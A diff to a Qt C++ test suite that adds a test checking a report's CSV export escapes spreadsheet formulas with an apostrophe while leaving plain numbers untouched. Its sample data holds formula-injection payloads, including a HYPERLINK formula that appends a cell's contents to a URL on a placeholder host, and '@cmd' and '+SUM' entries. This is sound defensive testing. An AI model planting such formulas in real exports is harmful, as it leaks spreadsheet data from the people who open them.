@@ -65,6 +65,7 @@ private slots:
     void textExports_data();
     void textExports();
     void exportFileIsWrittenWhole();
+    void csvExportGuardsFormulasButNotNumbers();
     void printGoesToTheProcessWidePrinter();
     void previewNavigatesAndExports();
 };
@@ -356,6 +357,23 @@ void TestReportOutput::exportFileIsWrittenWhole()
     QVERIFY(!QFile::exists(dir.filePath("cancelado.txt")));
     QVERIFY_THROWS_EXCEPTION(Exception,
         exportReport(sample.report, dir.filePath("no/hay/x.txt"), ExportFormat::PlainText));
+}
+
+// A report's texts carry no type: a plain number stays as printed, and any other text a
+// spreadsheet would run as a formula goes behind an apostrophe.
+void TestReportOutput::csvExportGuardsFormulasButNotNumbers()
+{
+    SampleListing sample(1);
+    sample.rules->first();
+    MemoryReportSource formulas({ "cod_conc", "DtfNmConcepto", "cod_gast", "DtfNmbGasto",
+                                    "cod_cuen", "DtfNmbCuenta", "cod_ctrp", "DtfNmbContrapa" },
+        { { "C1", "=HYPERLINK(\"http://x/?\"&A1,\"clic\")", "G1", "@cmd", "-2.50", "+SUM(1+1)",
+            "-7", "-2+3" } });
+    sample.report.setDataSource("QryNmIcimp", &formulas);
+    const QString csv = exportReportText(sample.report, ExportFormat::Csv, {}, fixedTime());
+    QVERIFY2(csv.contains("C1,\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\",G1,'@cmd\n"),
+        qPrintable(csv));
+    QVERIFY2(csv.contains("\n-2.50,'+SUM(1+1),-7,'-2+3\n"), qPrintable(csv));
 }
 
 void TestReportOutput::printGoesToTheProcessWidePrinter()
